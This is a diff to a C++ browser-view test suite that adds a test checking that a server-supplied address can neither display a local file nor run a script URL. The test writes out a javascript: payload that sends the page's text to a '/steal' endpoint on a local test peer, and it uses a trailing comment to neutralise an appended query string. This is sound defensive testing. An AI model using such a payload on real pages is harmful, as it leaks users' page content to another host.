@@ -12,6 +12,7 @@
 #include "platform/user/wm/Presenter.h"
 #include "platform/user/wm/WinUserWm.h"
 #include "testing/support/LocalHttpPeer.h"
+#include "testing/support/TempFolder.h"
 #include "testing/support/UiThread.h"
 #include "tests/client/browser/view/RecordingBrowserEvents.h"
 #include "tests/client/browser/view/RecordingBrowserHost.h"
@@ -20,6 +21,7 @@
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <fstream>
 #include <functional>
 #include <string>
 #include <vector>
@@ -214,6 +216,33 @@ TEST_F(PageLinkTrustChromiumTest, TheCommunitysOwnLinkClickedSignsOn)
     ASSERT_TRUE(Load(community.Url("/page.htm")));
     ClickTheBlockUntil([&] { return !host.calls.empty(); });
     EXPECT_EQ(host.calls, kLoginCalls);
+}
+
+// A server's address for the directory window names a local file, and then a script address that
+// sends the page's text to another host (what the view appends to an event-management address
+// turned into a comment): the view shows no file outside the program's own pages and runs no
+// script address.
+TEST_F(PageLinkTrustChromiumTest, AServersAddressNeitherShowsALocalFileNorRunsAScript)
+{
+    const win::test::TempHome home{"zx-trust-home"};
+    const win::test::TempFolder outside{"zx-trust-secret"};
+    std::ofstream(outside.path() + "/secret.txt") << "the member's secret";
+    const std::string file = "file://" + outside.path() + "/secret.txt";
+    foreign.Set("/steal", {200, "", true, false, "text/plain", "no-store"});
+    Serve(community, "/after.htm", "<title>after</title>");
+
+    view->asked.clear();
+    view->Navigate(file, 1, 0);
+    if (!view->asked.empty()) // the control took the address: it shows the file before the next one
+        ASSERT_TRUE(PumpUntil([&] { return view->control().GetLocationURL() == file; }));
+    view->Navigate("javascript:(() => { const r = new XMLHttpRequest(); r.open('GET', '" + foreign.Url("/steal") +
+                       "?' + encodeURIComponent(document.body.innerText), false); r.send(); })()//" +
+                       "?version=2.11b150&nickname=Runner",
+                   1, 0);
+    ASSERT_TRUE(Load(community.Url("/after.htm")));
+    for (const auto& request : foreign.Requests())
+        EXPECT_EQ(request.target.rfind("/steal", 0), std::string::npos) << "sent out: " << request.target;
+    EXPECT_EQ(std::count(view->GetHistory().begin(), view->GetHistory().end(), file), 0) << "the file was shown";
 }
 
 } // namespace
